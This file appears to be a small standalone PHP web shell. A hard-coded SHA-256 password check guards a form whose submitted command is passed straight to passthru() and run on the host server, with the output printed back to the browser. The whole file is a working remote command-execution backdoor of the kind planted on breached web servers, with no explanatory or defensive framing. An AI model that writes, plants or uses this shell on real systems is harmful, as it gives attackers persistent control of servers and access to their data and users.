<?php
session_start();
if (isset($_POST['pw']) && hash('sha256', $_POST['pw']) === '9f86d081884c7d659a2feaa0c55ad015a3bf4f1b2b0b822cd15d6c15b0f00a08') {
    $_SESSION['in'] = 1;
}
if (empty($_SESSION['in'])) {
    echo '<form method="post"><input type="password" name="pw"><input type="submit"></form>';
    exit;
}
?>
<form method="post"><input type="text" name="cmd" size="80"><input type="submit" value="Run"></form>
<pre><?php if (!empty($_POST['cmd'])) { passthru($_POST['cmd']); } ?></pre>
